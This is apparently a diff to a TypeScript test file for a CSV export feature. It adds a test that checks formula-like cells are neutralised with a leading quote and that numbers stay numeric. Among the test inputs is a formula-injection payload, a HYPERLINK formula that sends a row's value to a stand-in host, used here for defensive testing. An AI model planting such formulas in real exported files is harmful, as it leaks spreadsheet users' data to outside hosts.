@@ -91,7 +91,7 @@ describe('Export', () => {
       ]);
       const errores = await avisos(app, 'error');
       expect(errores).toHaveLength(2);
-      expect(errores[1]).toMatch(/^No se pudo guardar el archivo: ENOENT/u);
+      expect(errores[1]).toBe('No se pudo guardar el archivo: la carpeta elegida no existe.');
       expect(await avisos(app, 'exito')).toEqual(['CSV exportado correctamente.']);
 
       const piezas = await app.page.evaluate(() => ({
@@ -109,5 +109,38 @@ describe('Export', () => {
     } finally {
       fs.rmSync(dir, { recursive: true, force: true });
     }
+  });
+});
+
+describe('CSV cells a spreadsheet would run', () => {
+  it('open as text when they begin like a formula, and numbers, negative ones included, stay numbers', async () => {
+    const app = await abrirApp();
+    await app.listo();
+    const casos: Array<[string, unknown, string]> = [
+      ['a formula', '=1+1', "'=1+1"],
+      ['a link that sends the row away', '=HYPERLINK("https://x.example/?d="&A2;"Ver ficha")', `"'=HYPERLINK(""https://x.example/?d=""&A2;""Ver ficha"")"`],
+      ['a plus sign', '+1+1', "'+1+1"],
+      ['a minus sign', '-1+1', "'-1+1"],
+      ['an at sign', '@SUMA(1;1)', `"'@SUMA(1;1)"`],
+      ['a tab', '\t=1+1', "'\t=1+1"],
+      ['a carriage return', '\r=1+1', `"'\r=1+1"`],
+      ['a phone with its country code', '+54 9 11 4567-1959', "'+54 9 11 4567-1959"],
+      ['a sign inside the text', 'Ana =1+1', 'Ana =1+1'],
+      ['a blank before the sign', ' =1', ' =1'],
+      ['a number given as a number', -1234.5, '-1234.5'],
+      ['zero', 0, '0'],
+    ];
+    const r = await app.page.evaluate(
+      (c) => ({
+        celdas: c.map(([, v]) => window.Export._csvCelda(v)),
+        archivo: window.Export.construirCSV(
+          [{ key: 't', label: '=Título' }, { key: 'monto', label: 'Monto', num: true }, { key: 'n', label: 'N' }],
+          [{ t: '-Devolución', monto: -1500.25, n: -3 }, { t: '@x', monto: '-2', n: 4 }],
+        ),
+      }),
+      casos,
+    );
+    expect(Object.fromEntries(casos.map(([nombre], i) => [nombre, r.celdas[i]]))).toEqual(Object.fromEntries(casos.map(([nombre, , celda]) => [nombre, celda])));
+    expect(r.archivo).toBe(['\uFEFF\'=Título;Monto;N', '\'-Devolución;"-1.500,25";-3', "'@x;-2;4"].join('\n'));
   });
 });
